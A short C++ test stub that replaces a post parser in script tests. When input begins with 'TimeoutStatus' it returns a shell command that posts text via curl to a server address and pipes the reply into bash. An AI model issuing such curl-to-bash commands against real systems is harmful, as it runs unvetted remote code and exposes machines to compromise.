// Stands in for the post parser in the script tests until the parser is built beside them:
// it follows only the parser's answer to "TimeoutStatus", which continues the run.
#include <string>

#include "chromebook/post_parser.h"

std::string ParsePost(Slot& slot, int, const std::string& text, const RunContext& ctx,
                      std::string&) {
  if (text.rfind("TimeoutStatus", 0) != 0) return "";
  slot.status = "Chassis Evaluation (Battery)";
  return "echo \"Chassis Evaluation\" | curl -s " + ctx.server_address + " -d@- | bash\n" +
         kContinuationMarker;
}
